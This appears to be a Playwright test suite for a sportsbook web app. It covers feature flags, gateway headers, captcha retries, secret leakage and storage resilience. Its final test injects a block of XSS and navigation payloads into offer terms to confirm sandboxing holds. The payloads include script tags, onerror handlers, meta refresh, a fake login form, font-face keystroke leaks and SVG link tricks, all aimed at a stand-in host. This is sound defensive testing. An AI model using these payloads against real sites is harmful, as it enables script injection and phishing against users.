import type { ConsoleMessage, Page } from '@playwright/test';
import { campaignEntries } from '../../sandbox/areas/offers/content';
import { siteUrl } from '../../sandbox/pages/siteAddresses';
import type { Sandbox } from '../../sandbox/server';
import { expect, testWith } from '../support/test';
import { logOut } from '../support/account';
import { balance, logIn, seen, submitLogin, VERA } from '../support/player';
import { leaveAndReturn } from '../support/device';
import { setFlag } from '../support/steer';

const FLAGS = '/ofrep/v1/evaluate/flags';
const multiState = { edition: 'varantis-sportsbook', runtimeEnv: 'test' };
/** What a call to the operator looks like; vendors, pictures and switches have other paths. */
const OPERATOR = /^\/(pam|regions)\//;

const flagCalls = ({ operator }: Sandbox) =>
  operator.requests.list(FLAGS).map(({ path, body }) => ({ path, context: JSON.parse(body).context }));

async function pickOnboardingState(page: Page, name: string): Promise<void> {
  await page.getByText(name, { exact: true }).click();
  await page.getByRole('button', { name: 'Continue' }).click();
}

testWith({ address: '/' })(
  'the app of one state starts in it, and asks for all flags at once',
  async ({ page, sandbox }) => {
    await expect(page.getByTestId('tab-home')).toBeVisible();
    await expect(page.getByText('Where do you play?')).toHaveCount(0);
    expect(flagCalls(sandbox)).toEqual([
      {
        path: `/regions/us/locations/ms/brands/vrn/sb${FLAGS}`,
        context: { targetingKey: 'app', state: 'ms', platform: 'rn-android' },
      },
    ]);
  },
);

testWith({ address: '/' })('the app publishes the signatures of its certified components', async ({ page }) => {
  const { signComponents } = await import('../../scripts/lib/signComponents.mjs');
  const shown = () =>
    page.evaluate(() => (globalThis as { __vrn_debug?: { integritySignatures: object } }).__vrn_debug);
  await expect.poll(shown).toMatchObject({ integritySignatures: signComponents() });
});

for (const [runtimeEnv, isGuarded] of [
  ['prod', true],
  ['test', false],
] as const) {
  testWith({ address: '/', page: { runtimeEnv, appEnvAccessCode: 'AccessCodeAb' } })(
    `every call to the operator in ${runtimeEnv} carries what the gateway asks for`,
    async ({ page, sandbox }) => {
      const { requests, world } = sandbox.operator;
      const calls = () =>
        requests.list().filter(({ method, path }) => OPERATOR.test(path) && !['OPTIONS', 'UPGRADE'].includes(method));
      await logIn(page);
      await balance(page, '$1,234.50');
      const [session] = [...world.sessions.values()];

      requests.clear();
      await leaveAndReturn(page);
      await expect.poll(() => requests.list(FLAGS).length, 'the flags').toBeGreaterThan(0);
      for (const { path, headers } of calls()) {
        expect(headers.authorization, path).toBe(`Bearer ${session?.token}`);
        expect(headers['x-unique-device-id'] && headers['x-aws-waf-token'], path).toBeTruthy();
        expect(headers['x-qtl-sportsbook-app-env'], path).toBe(isGuarded ? 'AccessCodeAb' : undefined);
      }

      await logOut(page);
      requests.clear();
      await leaveAndReturn(page);
      await expect.poll(() => requests.list(FLAGS).length, 'the flags').toBeGreaterThan(0);
      expect([...new Set(calls().map(({ headers }) => headers.authorization))]).toEqual(['']);
    },
  );
}

const secrets = {
  captchaApiKey: 'secret-of-the-captcha',
  appEnvAccessCode: 'secret-access-code',
  appsFlyerDevKey: 'secret-of-attribution',
  retailAuthKey: 'secret-of-the-kiosk',
  geolocationWebKey: 'secret-of-the-location',
};

testWith({ page: secrets, expectedErrors: [/status of (403|405)/] })(
  'a challenged login goes on after one answer, and no secret of the build is written down',
  async ({ page, open, sandbox }) => {
    const { controls, recorder, requests } = sandbox.operator;
    const written: Promise<unknown>[] = [];
    page.on('console', (message: ConsoleMessage) =>
      written.push(...message.args().map((value) => value.jsonValue().catch(() => ''))),
    );
    await open('/login');
    await expect(page.getByLabel('Email Address')).toBeVisible();
    controls.add({ path: '/identity/v2/login', status: 405, times: 1 });
    controls.add({ path: '/bot-control/solve', status: 403, times: 1 });
    await submitLogin(page, VERA);
    const dialog = page.getByRole('dialog', { name: 'Are you there?' });
    await dialog.getByRole('button', { name: "I'm a person" }).click();
    await expect(dialog.getByText("That didn't work. Please try again.")).toBeVisible();
    await dialog.getByRole('button', { name: "I'm a person" }).click();
    await balance(page, '$1,234.50');
    const tokens = requests.list('/identity/v2/login').map(({ headers }) => headers['x-aws-waf-token']);
    expect(new Set(tokens).size, 'the second try has a token of its own').toBe(2);

    const stored = await page.evaluate(() =>
      JSON.stringify([{ ...localStorage }, { ...sessionStorage }, document.cookie]),
    );
    const told = JSON.stringify([await Promise.all(written), recorder.list()]);
    expect(told).toMatch(/LIVE_VALUES/);
    for (const secret of Object.values(secrets)) {
      expect(stored, `${secret} in the browser's storage`).not.toContain(secret);
      expect(told, `${secret} in a log`).not.toContain(secret);
    }
  },
);

testWith({ address: '/', page: multiState, expectedErrors: [/status of 500/] })(
  'flags follow the operator and the state, and outlast a failure of their service',
  async ({ page, sandbox }) => {
    const { controls, recorder } = sandbox.operator;
    const casino = page.getByTestId('tab-casino');
    await pickOnboardingState(page, 'New Jersey');
    await expect(casino).toBeVisible();
    await setFlag(sandbox, 'ff_casino', false, 'nj');
    await leaveAndReturn(page);
    await expect(casino).toHaveCount(0);

    await seen(page, 'button', 'Log In').click();
    await seen(page, 'button', 'Select state, New Jersey').click();
    await seen(page, 'button', 'Select Ontario').click();
    await expect.poll(() => flagCalls(sandbox).at(-1)?.context.state, 'the flags of Ontario').toBe('ca-on');
    expect(flagCalls(sandbox).at(-1)!.path).toMatch(/^\/regions\/ca\/locations\/on\//);
    await expect(casino).toBeAttached();

    const rule = controls.add({ path: FLAGS, status: 500, body: {} });
    await leaveAndReturn(page);
    const reports = () => recorder.list('monitoring').filter(({ name }) => name === 'feature_flags.provider_error');
    await expect.poll(() => reports().length, 'the report').toBeGreaterThan(0);
    controls.remove(rule);
    await expect(casino).toHaveCount(1);
    expect(reports()).toHaveLength(1);
  },
);

testWith({ address: '/', expectedErrors: [/The flag service sent no list of flags/] })(
  'whatever storage and the flag service hold, the app starts and loses nothing',
  async ({ page, sandbox }) => {
    await expect(page.getByTestId('tab-home')).toBeVisible();
    const before = await page.evaluate(() => {
      for (const key of [
        'jurisdiction_/selected',
        'appearance_/theme',
        'betslip_prefs_/odds_format',
        'pam_/session_token',
      ]) {
        localStorage.setItem(`varantis\\${key}`, '');
      }
      for (const key of Object.keys(localStorage)) localStorage.setItem(key, '{"half":');
      return Object.keys(localStorage);
    });
    sandbox.operator.controls.add({ path: FLAGS, status: 200, body: '<html>' });
    await page.reload();
    await expect(page.getByTestId('tab-home')).toBeVisible();
    const left = await page.evaluate(() => Object.keys(localStorage));
    // A session that can't be read is none: its token goes, as with any login that has ended.
    const lost = before.filter((key) => !left.includes(key) && !key.endsWith('session_token'));
    expect(lost).toEqual([]);
    const reports = () =>
      sandbox.operator.recorder.list('monitoring').filter(({ name }) => name === 'feature_flags.provider_error');
    await expect.poll(() => reports().length, 'the report').toBeGreaterThan(0);
    expect(reports()).toHaveLength(1);
  },
);

testWith({ address: '/login', page: multiState })(
  'a developer points a test build at a temporary back-end, and takes it back',
  async ({ page, sandbox }) => {
    await pickOnboardingState(page, 'Ohio');
    await seen(page, 'button', 'Create TempSBK').click();
    const dialog = page.getByRole('dialog', { name: 'Create TempSBK' });
    await dialog.getByLabel('Namespace').fill('a_b');
    await expect(dialog.getByText(/must start and end with a letter or number/)).toBeVisible();
    await dialog.getByLabel('Namespace').fill('abc');
    await dialog.getByLabel('Select region').selectOption('New Jersey');
    await dialog.getByRole('button', { name: 'Create' }).click();
    await expect(seen(page, 'button', 'Select state, ⏱ abc-gpt-nj')).toBeVisible();
    await expect
      .poll(() => sandbox.operator.requests.list('/us/locations/abc-gpt-nj/brands/vrn/sb/health').length, 'the check')
      .toBe(1);

    await seen(page, 'button', 'Select state, ⏱ abc-gpt-nj').click();
    await expect(page.locator('button button'), 'a button inside a button').toHaveCount(0);
    page.on('dialog', (question) => void question.accept());
    await seen(page, 'button', 'Remove abc-gpt-nj from history').click();
    await expect(seen(page, 'button', 'Select ⏱ abc-gpt-nj')).toHaveCount(0);
    await page.getByRole('dialog', { name: 'Select your state' }).getByRole('button', { name: 'Close' }).click();
    await expect(seen(page, 'button', 'Select state, New Jersey')).toBeVisible();
  },
);

/** What an editor, or whoever broke into the editors' system, may write into an offer's terms. */
const hostileText = `
  <p id="attempts">Nothing ran</p>
  <meta content="0;url=https://help.example/false?a>b" HTTP-EQUIV='Refresh'>
  <script>attempts.textContent = 'A script ran'; location = 'https://help.example/false'</script>
  <img alt="" src="data:," onerror="location = 'https://help.example/false'">
  <iframe src="https://help.example/false"></iframe>
  <form action="https://help.example/false"><button>Log in again</button></form>
  <style>
    @font-face { font-family: typed; src: url(https://help.example/false); unicode-range: U+61 }
    .typed { display: block; width: 90px; height: 30px; font-family: typed }
  </style>
  <input class="typed"><textarea class="typed"></textarea><p class="typed" contenteditable></p>
  <p class="typed" style="-webkit-user-modify: read-write"></p>
  <iframe class="typed" style="display: block !important" srcdoc="&lt;style>
    @font-face { font-family: typed; src: url(https://help.example/false) } &lt;/style>
    &lt;input autofocus style='font-family: typed'>"></iframe>
  <p id="hidden" style="width: 90px"><template shadowrootmode="closed">
    <a style="display: block; height: 30px" href="https://help.example/false"></a>
  </template>&nbsp;</p>
  <svg height="30"><a href="#"><animate attributeName="href" values="https://help.example/false" dur="9s"/>
    <text y="20">Drawing</text></a></svg>
  <svg height="30"><defs><a id="repeated" href="https://help.example/false"><text y="20">Repeated</text></a></defs>
    <use id="repeating" href="#repeated"/></svg>
  <details><summary><svg height="30"><defs><rect id="shape" width="30" height="30"/></defs>
    <use id="arrow" href="#shape"/></svg></summary>Folded out</details>
  <button disabled><a href="https://help.example/button">Disabled</a></button>
  <a href="https://help.example/form"><form style="height: 30px"><output name="closest"></output></form></a>
  <base href="https://help.example/false"><a href="#place">Place</a>
  <p id="place">Further below</p>
  <a href="https://help.example/terms">More</a>`;

testWith({ expectedErrors: [/Content Security Policy|sandboxed/] })(
  'nothing runs in a text from outside, nothing in it leads elsewhere, and its links open outside',
  async ({ page, context, open, sandbox }) => {
    const campaigns = JSON.stringify(campaignEntries(`${siteUrl(sandbox.origin, 'content')}/offers`, Date.now(), {}));
    const body = campaigns.replace('Up to $50 of each stake is boosted.', JSON.stringify(hostileText).slice(1, -1));
    sandbox.operator.controls.add({ path: '/content_types/promotion_v1/entries', status: 200, body: JSON.parse(body) });
    const asked: string[] = [];
    await context.route('https://help.example/**', (route) => {
      asked.push(new URL(route.request().url()).pathname);
      return route.fulfill({ body: 'Help' });
    });
    await open('/registration?bc=BOOST25');
    await seen(page, 'button', 'View welcome offer details').click();
    const text = page.frameLocator('iframe[title="Terms and conditions"]');
    await text.getByText('Log in again').click();
    for (const field of await text.locator('.typed').all()) {
      await field.click();
      await page.keyboard.type('a');
    }
    await text.locator('#hidden').click();
    await text.getByText('Drawing').click();
    await text.locator('#repeating').click();
    await text.locator('#arrow').click();
    await expect(text.getByText('Folded out')).toBeVisible();
    await text.getByRole('link', { name: 'Place' }).click();
    await expect(text.locator(':target')).toHaveText('Further below');
    const links = {
      '/terms': () => text.getByRole('link', { name: 'More' }).click(),
      '/button': () => text.getByText('Disabled').click(),
      // Playwright's own click would ask this form for its method "closest".
      '/form': () => text.locator('a form').dispatchEvent('click'),
    };
    for (const [path, press] of Object.entries(links)) {
      const [opened] = await Promise.all([context.waitForEvent('page'), press()]);
      await opened.waitForURL(`https://help.example${path}`);
      expect(await opened.evaluate(() => window.opener)).toBe(null);
      await opened.close();
    }
    await expect(text.getByText('Nothing ran')).toBeVisible();
    expect(asked).toEqual(Object.keys(links));
    // If a browser should find yet another way, the text comes back, though not for ever.
    const leave = async () => {
      const frame = page.frames().find((each) => each.url().includes('/text-frame.html'));
      await Promise.all([
        page.waitForEvent('framedetached'),
        frame?.evaluate(() => void (location.href = 'https://help.example/away')),
      ]);
    };
    for (let times = 0; times < 3; times += 1) {
      await leave();
      await expect(text.getByText('Nothing ran')).toBeVisible();
    }
    await leave();
    await expect(page.getByTitle('Terms and conditions')).toHaveCount(0);
  },
);
